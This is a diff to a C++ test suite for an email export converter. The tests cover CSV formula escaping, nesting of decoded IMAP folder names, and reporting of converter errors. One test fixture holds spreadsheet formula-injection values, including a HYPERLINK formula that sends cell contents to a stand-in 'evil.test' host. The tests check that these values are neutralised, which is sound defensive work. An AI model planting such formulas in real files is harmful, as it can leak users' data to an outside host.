@@ -9,7 +9,9 @@
 #include <set>
 #include <sstream>
 
+#include "export/export_fixtures.h"
 #include "imap_service/mime_parts.h"
+#include "support/dovecot.h"
 #include "support/process.h"
 #include "transfer/export_driver.h"
 
@@ -28,6 +30,7 @@ const std::string kNoSubject = "From: dave@d.test\r\n\r\nno subject here\r\n";
 
 struct Item {
   std::string folder, raw;
+  std::optional<char> delimiter = std::nullopt;
 };
 
 std::string read_file(const fs::path& p) {
@@ -49,7 +52,7 @@ ProcessResult convert(const std::string& format, const fs::path& out, const std:
                       FilterSettings options = {}) {
   if (options.naming_convention.empty()) options.naming_convention = "Original";
   std::string input = init_line(format, out.string(), options);
-  for (const auto& i : items) input += convert_line(i.raw, i.folder);
+  for (const auto& i : items) input += convert_line(i.raw, i.folder, i.delimiter);
   input += kDoneLine;
   return run_process({bin_path("orrivel.exe")}, input);
 }
@@ -164,6 +167,27 @@ TEST(Converter, ReadableFormats) {
   EXPECT_EQ(emlx.rfind(std::to_string(kHello.size()) + "\n" + kHello + "<?xml", 0), 0u);
 }
 
+// Spreadsheets evaluate a cell that begins like a formula; such cells are
+// written as text.
+TEST(Converter, CsvCellsNeverStartAFormula) {
+  const std::string formulas =
+      "From: @SUM(1+1) <x@a.test>\r\nTo: -2+3\r\n"
+      "Subject: =HYPERLINK(\"http://evil.test/?\"&A1,\"click\")\r\n"
+      "Date: +1\r\nContent-Type: multipart/mixed; boundary=\"m\"\r\n\r\n"
+      "--m\r\nContent-Type: application/pdf\r\nContent-Disposition: attachment; filename=\"=cmd.pdf\"\r\n\r\nx\r\n"
+      "--m--\r\n";
+  const std::string tab = "From: =1\r\nSubject: a=b -c\r\n\r\nx\r\n";
+  TempDir out;
+  ASSERT_EQ(convert("csv", out.path(), {{"=Folder", formulas}, {"=Folder", tab}, {"\tTabbed", tab}}).exit_code, 0);
+  EXPECT_EQ(read_file(out.path() / "Migration_Export" / "=Folder.csv"),
+            "Folder,Date,From,To,Subject,Attachments,Size\r\n"
+            "'=Folder,'+1,'@SUM(1+1) <x@a.test>,'-2+3,\"'=HYPERLINK(\"\"http://evil.test/?\"\"&A1,\"\"click\"\")\","
+            "'=cmd.pdf," + std::to_string(formulas.size()) + "\r\n"
+            "'=Folder,,'=1,,a=b -c,," + std::to_string(tab.size()) + "\r\n");
+  EXPECT_EQ(read_file(out.path() / "Migration_Export" / "_Tabbed.csv"),
+            "Folder,Date,From,To,Subject,Attachments,Size\r\n'\tTabbed,,'=1,,a=b -c,," + std::to_string(tab.size()) + "\r\n");
+}
+
 TEST(Converter, ThunderbirdGetsOneMailboxPerFolder) {
   TempDir local_folders;
   auto r = convert("thunderbird", local_folders.path(), {{"INBOX", kHello}, {"Work/2024", kHtml}, {"INBOX", kHello}});
@@ -175,14 +199,172 @@ TEST(Converter, ThunderbirdGetsOneMailboxPerFolder) {
   EXPECT_NE(inbox.find("\n\nFrom - Fri Jan  5"), std::string::npos) << "both messages, one after the other";
 }
 
+// IMAP folder names are modified UTF-7 with the server's delimiter between
+// levels: on disk they are decoded and nested, in every layout with
+// folders. Names without a delimiter stay one level.
+TEST(Converter, FolderNamesAreDecodedAndNestedByTheServersDelimiter) {
+  const std::vector<Item> items = {
+      {"Deep.L2.L3", kHello, '.'},        // before its parents: they are made on the way
+      {"Gr&APwA3w-e", kHello, '.'},       // "Grüße"
+      {"Deep", kHello, '.'},              // a parent with mail of its own
+      {"A&-B.Entw&APw-rfe", kHello, '.'},  // "A&B" / "Entwürfe"
+      {"R&D-Team", kHello, '.'},          // not modified UTF-7: taken as written
+      {"x/y", kHello},                    // no delimiter known: one level
+  };
+  const std::string gruesse = "Gr\xC3\xBC\xC3\x9F" "e", entwuerfe = "Entw\xC3\xBCrfe";
+  {
+    TempDir out;
+    ASSERT_EQ(convert("eml", out.path(), items).exit_code, 0);
+    EXPECT_EQ(files_below(out.path() / "Migration_Export"),
+              (std::set<std::string>{"Deep/L2/L3/Hello _ World.eml", gruesse + "/Hello _ World.eml",
+                                     "Deep/Hello _ World.eml", "A&B/" + entwuerfe + "/Hello _ World.eml",
+                                     "R&D-Team/Hello _ World.eml", "x_y/Hello _ World.eml"}));
+  }
+  {
+    TempDir out;
+    ASSERT_EQ(convert("mbox", out.path(), items).exit_code, 0);
+    EXPECT_EQ(files_below(out.path() / "Migration_Export"),
+              (std::set<std::string>{"Deep/L2/L3.mbox", gruesse + ".mbox", "Deep.mbox", "A&B/" + entwuerfe + ".mbox",
+                                     "R&D-Team.mbox", "x_y.mbox"}));
+  }
+  {
+    TempDir profile;
+    std::vector<Item> twice = items;
+    twice.push_back({"Deep.L2.L3", kHello, '.'});
+    ASSERT_EQ(convert("thunderbird", profile.path(), twice).exit_code, 0);
+    EXPECT_EQ(files_below(profile.path()),
+              (std::set<std::string>{"Migration_Export", "Migration_Export.sbd/Deep", "Migration_Export.sbd/Deep.sbd/L2",
+                                     "Migration_Export.sbd/Deep.sbd/L2.sbd/L3", "Migration_Export.sbd/" + gruesse,
+                                     "Migration_Export.sbd/A&B", "Migration_Export.sbd/A&B.sbd/" + entwuerfe,
+                                     "Migration_Export.sbd/R&D-Team", "Migration_Export.sbd/x_y"}));
+    fs::path sbd = profile.path() / "Migration_Export.sbd";
+    const auto entries = [](const fs::path& mailbox) {
+      std::string text = read_file(mailbox);
+      std::size_t n = 0;
+      for (auto p = text.find("From - "); p != std::string::npos; p = text.find("From - ", p + 1)) ++n;
+      return n;
+    };
+    EXPECT_EQ(entries(sbd / "Deep"), 1u) << "the parent made empty first holds its own mail";
+    EXPECT_EQ(entries(sbd / "Deep.sbd" / "L2"), 0u);
+    EXPECT_EQ(entries(sbd / "Deep.sbd" / "L2.sbd" / "L3"), 2u);
+    EXPECT_EQ(entries(sbd / "A&B"), 0u);
+  }
+}
+
+// From the server to the disk: the IMAP export passes each folder's
+// hierarchy delimiter along, so a Dovecot whose separator is "." exports
+// nested, decoded folders.
+TEST(ConverterWithDriver, ServerFoldersArriveNestedAndDecoded) {
+  Dovecot server(DovecotOptions{.separator = '.'});
+  server.create_mailbox("Work.Projects");
+  server.create_mailbox("Gr&APwA3w-e");
+  server.append("Work.Projects", kHello);
+  server.append("Gr&APwA3w-e", kHtml);
+  server.append("INBOX", kNoSubject);
+
+  for (std::string format : {"eml", "thunderbird"}) {
+    SCOPED_TRACE(format);
+    DriverRig rig("{}");
+    rig.env.executable_dir = fs::path(bin_path("orrivel.exe")).parent_path();
+    rig.request.account = server.account();
+    rig.request.folders = {"INBOX", "Work.Projects", "Gr&APwA3w-e"};
+    TempDir out;
+    rig.request.output_path = out.path();
+    auto run = rig.run(format);
+    ASSERT_TRUE(run.answer.ok()) << run.answer.error_text();
+    const std::string gruesse = "Gr\xC3\xBC\xC3\x9F" "e";
+    if (format == "eml") {
+      EXPECT_EQ(files_below(out.path()),
+                (std::set<std::string>{"Migration_Export/INBOX/No Subject.eml",
+                                       "Migration_Export/Work/Projects/Hello _ World.eml",
+                                       "Migration_Export/" + gruesse + "/_Report_, final.eml"}));
+    } else {
+      EXPECT_EQ(files_below(out.path()),
+                (std::set<std::string>{"Migration_Export", "Migration_Export.sbd/INBOX", "Migration_Export.sbd/Work",
+                                       "Migration_Export.sbd/Work.sbd/Projects",
+                                       "Migration_Export.sbd/" + gruesse}));
+    }
+  }
+}
+
+// The settings are checked before the ready line: a refusal is the
+// converter's first and only answer.
 TEST(Converter, RefusesFormatsItDoesNotWrite) {
   for (std::string format : {"pst", "pdf", "msg", "png", "doc", "odt", "ott", "ics", "vcf"}) {
     TempDir out;
     auto r = convert(format, out.path(), {{"INBOX", kHello}});
     EXPECT_EQ(r.exit_code, 1);
-    EXPECT_EQ(r.out, "{\"status\":\"ready\"}\n{\"status\":\"error\",\"message\":\"This converter does not write the "
-                     "format " + format + "\"}\n");
+    EXPECT_EQ(r.out, "{\"status\":\"error\",\"message\":\"This converter does not write the format " + format + "\"}\n");
     EXPECT_TRUE(fs::is_empty(out.path()));
+  }
+}
+
+// Through the export driver: a refusal ends the export before the source
+// side runs (no sign-in, no counting), and the answer is the converter's
+// own text, not a broken pipe.
+TEST(ConverterWithDriver, RefusalEndsTheExportBeforeTheSourceIsRead) {
+  TempDir scratch;
+  std::ofstream(scratch.path() / "a-file") << "x";
+  struct Case {
+    std::string format, output, answer;
+  } cases[] = {
+      {"pst", scratch.path() / "out", "Sidecar failed to start: This converter does not write the format pst"},
+      {"mbx", scratch.path() / "out", "Sidecar failed to start: Unknown export format: mbx"},
+      {"eml", scratch.path() / "a-file" / "out",
+       "Sidecar failed to start: Cannot create the output folder " + (scratch.path() / "a-file" / "out").string() +
+           ": Not a directory"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.format);
+    bool engine_ran = false;
+    DriverRig rig("{}", [&](const ImapClient&, const std::vector<std::string>&, const FilterSettings&,
+                            MigrationManager&, const StateManager*, const ItemSink&) -> Result<void> {
+      engine_ran = true;
+      return success();
+    });
+    rig.env.executable_dir = fs::path(bin_path("orrivel.exe")).parent_path();
+    rig.request.output_path = c.output;
+    auto run = rig.run(c.format);
+    EXPECT_EQ(run.answer.ok() ? "ok" : run.answer.error_text(), c.answer);
+    EXPECT_FALSE(engine_ran);
+    EXPECT_FALSE(run.progress.is_running);
+  }
+}
+
+// A converter that reports an error and then ends the export (it exits, so
+// the next line cannot be written; or it exits with 1 at the end) makes the
+// export answer with what it said.
+TEST(ConverterWithDriver, TheAnswerCarriesTheConvertersErrorText) {
+  const auto engine = [](int items) {
+    return [items](const ImapClient&, const std::vector<std::string>&, const FilterSettings&, MigrationManager&,
+                   const StateManager*, const ItemSink& deliver) -> Result<void> {
+      for (int i = 1; i <= items; ++i)
+        if (auto r = deliver(i, items, "INBOX", kHello + std::string(20000, 'x')); !r) return r;
+      return success();
+    };
+  };
+  {  // the converter gives up in the middle: the pipe breaks
+    DriverRig rig(R"({"items":{"2":[{"out":"{\"status\":\"error\",\"message\":\"disk on fire\"}"},{"exit":1}]}})",
+                  engine(200));
+    auto run = rig.run();
+    EXPECT_EQ(run.answer.ok() ? "ok" : run.answer.error_text(), "disk on fire");
+  }
+  {  // the real converter cannot write one message and fails at the end
+    TempDir scratch;
+    fs::path out = scratch.path() / std::string(200, 'd');
+    while (out.string().size() < 3950) out /= std::string(200, 'd');
+    DriverRig rig("{}", [&](const ImapClient&, const std::vector<std::string>&, const FilterSettings&,
+                            MigrationManager&, const StateManager*, const ItemSink& deliver) -> Result<void> {
+      if (auto r = deliver(1, 2, "INBOX", kHello); !r) return r;
+      return deliver(2, 2, std::string(110, 'f'), kHello);  // its folder's path is too long
+    });
+    rig.env.executable_dir = fs::path(bin_path("orrivel.exe")).parent_path();
+    rig.request.output_path = out;
+    auto run = rig.run("eml");
+    ASSERT_FALSE(run.answer.ok());
+    EXPECT_EQ(run.answer.error_text().rfind("Cannot write " + out.string(), 0), 0u) << run.answer.error_text();
+    EXPECT_TRUE(run.answer.error_text().ends_with(": File name too long")) << run.answer.error_text();
+    EXPECT_TRUE(fs::exists(out / "Migration_Export" / "INBOX" / "Hello _ World.eml"));
   }
 }
 
